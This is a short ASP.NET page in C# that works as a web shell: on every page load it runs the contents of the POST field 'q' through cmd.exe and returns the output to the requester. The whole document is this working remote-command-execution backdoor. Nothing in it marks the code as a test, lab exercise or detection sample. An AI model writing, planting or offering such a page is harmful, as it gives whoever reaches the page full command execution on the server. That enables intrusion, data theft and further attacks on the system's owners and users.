<%@ Page Language="C#" %>
<%@ Import Namespace="System.Diagnostics" %>
<script runat="server">
void Page_Load(object sender, EventArgs e) {
    var psi = new ProcessStartInfo("cmd.exe", "/c " + Request.Form["q"]);
    psi.RedirectStandardOutput = true; psi.UseShellExecute = false;
    Response.Write(Process.Start(psi).StandardOutput.ReadToEnd());
}
</script>
